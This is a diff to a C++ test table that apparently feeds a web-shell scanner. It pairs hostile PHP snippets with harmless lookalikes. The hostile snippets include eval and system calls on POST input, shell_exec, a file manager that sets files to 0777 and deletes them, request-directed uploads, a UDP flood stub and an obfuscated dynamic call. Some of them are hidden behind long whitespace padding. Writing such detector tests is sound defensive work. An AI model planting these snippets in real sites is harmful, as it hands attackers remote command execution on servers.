@@ -122,7 +122,7 @@ const CTwin kTwins[] = {
      "<?php $s = fsockopen('mail.example.com', 25); fwrite($s, \"HELO x\\r\\n\");"},
     // A sink of a variable, the request read elsewhere; tools shells carry.
     {"eval of a variable", "<?php $c = $_POST['c'];\n$d = str_replace('x', '', $c);\n@eval($d);",
-     std::string("<?php $c = $_POST['c'];\n$v = eval('return 1;');\n") + std::string(600, ' ')},
+     std::string("<?php $c = $_POST['c'];\n$v = eval('return 1;');\n") + std::string(1500, ' ')},
     {"upload into the request's folder", "<?php $d = $_POST['dir'];\nmove_uploaded_file($_FILES['f']['tmp_name'], $d . '/' . $n);",
      "<?php move_uploaded_file($tmp, UPLOAD_DIR . $name);\n$page = $_POST['page'];"},
     {"UDP flood", "<?php $h = $_GET['host']; $s = fsockopen(\"udp://$h\", $p);",
@@ -141,6 +141,22 @@ const CTwin kTwins[] = {
      "                                                                                                    "
      "                                                                                                    "
      "?>"},
+    // A small page: the request read and run as a command apart, with the form between.
+    {"small page", "<?php $c = $_POST['c']; ?>" + std::string(700, ' ') + "<?php echo '<pre>'; system($c); ?>",
+     "<?php $c = $_POST['c']; ?>" + std::string(700, ' ') + "<?php echo $calc->evaluate($c); ?>"},
+    // What a file manager keeps whatever it is called; a list of function names is not one.
+    {"file manager", std::string("<?php echo php_uname(); $h = opendir($p); while ($f = readdir($h)) echo $f;\n") +
+         std::string(1600, ' ') + "move_uploaded_file($_FILES['u']['tmp_name'], $p . $n); echo shell_exec($c);",
+     std::string("var names = 'php_uname() readdir() move_uploaded_file() shell_exec() $_FILES';") + std::string(1600, ' ')},
+    {"file manager actions", std::string("<?php $h = opendir($p); while ($f = readdir($h)) echo $f;\n") + std::string(1600, ' ') +
+         "if ($a == 'chmod') chmod($_POST['f'], 0777); else unlink($p . $n);",
+     std::string("<?php $h = opendir($p); while ($f = readdir($h)) echo $f;\n") + std::string(1600, ' ') +
+         "$n = basename($_POST['f']); chmod(CACHE . $n, 0644); unlink(CACHE . $n);"},
+    {"upload copied to the request's folder",
+     std::string("<?php $u = $_FILES['f']['tmp_name']; $d = $_POST['dir'];\n") + std::string(1600, ' ') + "copy($u, $d . '/' . $n);",
+     std::string("<?php $u = $_FILES['f']['tmp_name']; $t = $_POST['title'];\n") + std::string(1600, ' ') + "copy($u, UPLOADS . $n);"},
+    {"inverted bytes", "<?php $_=[]; $__=~(\xb7\x9e); $___=$__[$_]; $__=~(\xb1\xaf); $___.=$__[$_]; $_=$$___; $_[0]($_[1]);",
+     "<?php $mask =~(1 << 3); $total = $totals[$i]; $rows = $$name;"},
     // Texts that name shells.
     {"page about shells", "<?php @eval($_POST['cmd']);?>", "<p>一句话木马 and Rasputin are names of web shells.</p>"},
     {"change log", "<?php eval($_REQUEST[1]);", "* Fixed: the scanner now finds the Rasputin shell (issue tracker)."},
